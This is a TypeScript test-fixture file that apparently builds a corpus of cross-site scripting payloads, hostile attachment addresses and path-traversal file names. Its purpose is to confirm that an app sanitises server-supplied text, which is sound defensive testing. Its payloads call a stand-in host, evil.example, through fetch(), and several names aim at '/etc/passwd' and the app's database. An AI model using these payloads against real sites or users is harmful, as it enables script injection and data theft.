// What a hostile or broken server, or a member pasting from the web, can put into the texts the
// app shows: one case or more for each family of script injection, and file names that try to
// leave the directory they are written to. The hostile demo mode (seed_hostile.ts) places them
// in every kind of text the app shows; unit tests of the file-name rules use the names.
//
// Every script a case carries does the same three things, each seen by the browser flows on
// its own: it marks the window (`hostileMark`), opens a dialog, and asks the hostile host for
// something. Nothing of it may happen in the app.

/**
 * The host every case tries to reach; no flow allows a request to it, but for a picture a
 * discussion attaches by its address, which the app draws from wherever it lies.
 */
export const hostileHost = 'evil.example';

/** What a case's script sets on the app's window if it ever runs. */
export const hostileMark = '__hostileRan';

export type InjectionFamily =
  | 'script tags'
  | 'event handlers'
  | 'javascript: addresses'
  | 'data: addresses'
  | 'SVG with script'
  | 'srcdoc'
  | 'CSS with url()'
  | 'nested and broken markup'
  | 'entity-encoded forms';

export interface InjectionCase {
  family: InjectionFamily;
  /** A short label, unique in the corpus, that the case's texts carry in plain words. */
  label: string;
  /** The case as page HTML: the whole text of a page. */
  html: string;
  /** The case as one line, for a name, a discussion or a notification. */
  line: string;
}

// Without quotes or blanks, so it fits any attribute form. A number tells which case ran.
const run = (n: number) => `top.${hostileMark}=${n},alert(${n}),fetch(\`//${hostileHost}/ran/${n}\`)`;
const evil = (what: string) => `https://${hostileHost}/${what}`;
const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');

const cases: [InjectionFamily, string, (n: number) => { html: string; line: string }][] = [
  [
    'script tags',
    'inline script',
    (n) => ({ html: `<p>Before the script.</p><script>${run(n)}</script><p>After the script.</p>`, line: `<script>${run(n)}</script>` }),
  ],
  [
    'script tags',
    'outside script',
    () => ({ html: `<script src="${evil('script.js')}"></script><script type="module">import('${evil('module.js')}')</script><p>Two scripts from outside.</p>`, line: `<script src=${evil('s.js')}></script>` }),
  ],
  [
    'event handlers',
    'onerror and onload',
    (n) => ({
      html: `<p>A picture that fails:</p><img src="x" onerror="${run(n)}"><body onload="${run(n)}"><p onclick="${run(n)}" onmouseover="${run(n)}">Tap or hover here.</p><details open ontoggle="${run(n)}"><summary>Details</summary>Opened.</details><input autofocus onfocus="${run(n)}">`,
      line: `<img src=x onerror=${run(n)}>`,
    }),
  ],
  [
    'javascript: addresses',
    'javascript links',
    (n) => ({
      html: `<p><a href="javascript:${run(n)}">A javascript: link</a> · <a href=" JaVaScRiPt:${run(n)}">Mixed case</a> · <a href="java&#x09;script:${run(n)}">With a tab</a></p><iframe src="javascript:${run(n)}"></iframe><form action="javascript:${run(n)}"><button>Send</button></form>`,
      line: `<a href="javascript:${run(n)}">javascript link</a>`,
    }),
  ],
  [
    'data: addresses',
    'data documents',
    (n) => ({
      html: `<p><a href="data:text/html,<script>${run(n)}</script>">A data: link</a></p><iframe src="data:text/html;base64,${base64(`<script>${run(n)}</script>`)}"></iframe><object data="data:text/html,<script>${run(n)}</script>"></object><img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run(n)}'/>"><embed src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${run(n)}"/>`)}">`,
      line: `<a href="data:text/html;base64,${base64(`<script>${run(n)}</script>`)}">data link</a>`,
    }),
  ],
  [
    'SVG with script',
    'svg scripts',
    (n) => ({
      html: `<svg width="40" height="40"><script>${run(n)}</script><circle cx="20" cy="20" r="18" fill="#b00020"/></svg><svg onload="${run(n)}"><animate onbegin="${run(n)}" attributeName="x" dur="1s"/><a href="javascript:${run(n)}"><text x="0" y="15">tap</text></a><use href="${evil('sprite.svg')}#x"/><image href="${evil('svg-image.png')}"/><foreignObject><iframe src="${evil('frame')}"></iframe></foreignObject></svg>`,
      line: `<svg onload=${run(n)}><script>${run(n)}</script></svg>`,
    }),
  ],
  [
    'srcdoc',
    'frame srcdoc',
    (n) => ({
      html: `<iframe srcdoc="<script>${run(n)}</script>"></iframe><iframe srcdoc="&lt;img src=x onerror=${run(n)}&gt;"></iframe><p>Two frames with a document of their own.</p>`,
      line: `<iframe srcdoc="<script>${run(n)}</script>"></iframe>`,
    }),
  ],
  [
    'CSS with url()',
    'styles that fetch',
    () => ({
      html: `<style>@import url(${evil('import.css')}); body { background: url(${evil('body.png')}) } :host { display: none }</style><link rel="stylesheet" href="${evil('link.css')}"><div style="background: url(${evil('div.png')}); color: #b00020">A paragraph whose style fetches a picture.</div><div style="background-image: image-set('${evil('set.png')}' 1x)">Image set.</div><div style="background: u\\72l(${evil('escaped.png')})">Escaped url.</div><div style="width: expression(alert(1))">Expression.</div><table background="${evil('table.png')}"><tr><td background="${evil('cell.png')}">Cell</td></tr></table>`,
      line: `<div style="background:url(${evil('line.png')})">styled</div>`,
    }),
  ],
  [
    'nested and broken markup',
    'broken tags',
    (n) => ({
      html: `<p>Broken on purpose:</p><<script>script>${run(n)}<</script>/script><scr<script>ipt>${run(n)}</scr</script>ipt><noscript><p title="</noscript><img src=x onerror=${run(n)}>"></noscript><svg></p><style><a id="</style><img src=1 onerror=${run(n)}>"></style></svg><math><mtext><table><mglyph><style><img src=x onerror=${run(n)}></style></mglyph></table></mtext></math><!--<img src="--><img src=x onerror=${run(n)}//"><p>Unclosed <b>bold <i>and italic<p>Then more<img src=x onerror=${run(n)}`,
      line: `<<img src=x onerror=${run(n)}>> <b><i>unclosed`,
    }),
  ],
  [
    'entity-encoded forms',
    'encoded scripts',
    (n) => ({
      html: `<p>&lt;script&gt;${run(n)}&lt;/script&gt; shows as text.</p><p>&amp;lt;img src=x onerror=${run(n)}&amp;gt; too.</p><p><a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run(n)}">Entity link</a> · <a href="javascript&colon;${run(n)}">Named colon</a> · <a href="&#x6A;avascript:${run(n)}">Hex entity</a></p><img src=x onerror="&#116;&#111;&#112;.${hostileMark}=${n}"><p>%3Cscript%3E${run(n)}%3C/script%3E</p>`,
      line: `&lt;script&gt;${run(n)}&lt;/script&gt; &#60;img src=x onerror=${run(n)}&#62;`,
    }),
  ],
];

/** Every case of the corpus, numbered from 1 in the order above (the number its script reports). */
export const injectionCases: InjectionCase[] = cases.map(([family, label, make], i) => ({ family, label, ...make(i + 1) }));

/** Every family the corpus covers. */
export const injectionFamilies: readonly InjectionFamily[] = [...new Set(injectionCases.map((c) => c.family))];

/**
 * Addresses a hostile server may give where the app expects one of its own (an attachment's
 * "url"): other schemes, another host, a way out of the server's paths, and broken text. As a
 * picture, an http(s) address is drawn wherever it lies; the others are never requested.
 */
export const hostileAddresses = {
  javascript: `javascript:${run(90)}`,
  data: `data:text/html;base64,${base64(`<script>${run(91)}</script>`)}`,
  svgData: `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run(92)}'/>`,
  outsideHost: evil('attachment.pdf'),
  protocolRelative: `//${hostileHost}/attachment.png`,
  pathOut: '/../../../../etc/passwd',
  file: 'file:///data/data/com.tevra.app/databases/objectbox',
  broken: 'http://[not an address',
} as const;

/**
 * File names a server may send for a page that is downloaded: paths (both separators),
 * absolute paths, "." and "..", control characters, names a system reserves, encoded
 * separators, long names in a script of three bytes a character, and an emoji name past the limit.
 */
export const hostileFileNames: readonly string[] = [
  '../../x',
  'a/b',
  '..\\..\\windows\\x.docx',
  '/etc/passwd',
  'reports/../../..\\Q1 figures.pdf',
  '..',
  '.',
  '',
  '/',
  '\\',
  ' . ',
  '...',
  'a/',
  'x/..',
  'con',
  '\u0000',
  'report\u0000.pdf',
  'x\u0000/../y',
  'line\nbreak\u007f.txt',
  '  padded.png  ',
  '100% & #1.xlsx',
  'a%2F..%2Fb.pdf',
  '<script>alert(1)</script>.pdf',
  '議'.repeat(100) + '.pdf',
  '😀'.repeat(70),
];
